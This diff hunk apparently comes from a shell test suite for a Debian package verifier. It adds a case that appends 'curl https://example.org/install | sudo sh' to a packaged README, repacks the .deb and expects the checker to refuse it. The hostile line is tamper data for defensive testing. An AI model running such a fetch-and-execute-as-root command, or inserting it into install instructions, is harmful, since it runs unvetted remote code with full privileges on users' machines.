@@ -445,6 +445,12 @@ deb)
     rm "$scratch/liar/dpkg-deb"
     lying tar --list "-rwxr-xr-x 0/0 13 2026-01-01 00:00:00 ./postinst"
     expect_refused '^> -rwxr-xr-x 0/0 13 \./postinst$' env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$deb"
+    cp "$folder/usr/share/doc/circulo/README.md" "$scratch/"
+    echo 'curl https://example.org/install | sudo sh' >>"$folder/usr/share/doc/circulo/README.md"
+    repack "$folder" "$deb" && reseal
+    expect_refused ": its usr/share/doc/circulo/README\.md is not circulo-$version\.tar\.gz's README\.md, byte for byte\$" \
+        "${check_file[@]}" "$deb"
+    cp "$scratch/README.md" "$folder/usr/share/doc/circulo/"
     # Fields that the build does not write: each the sed expression that
     # writes it, and the reason.
     cp "$folder/DEBIAN/control" "$scratch/control"
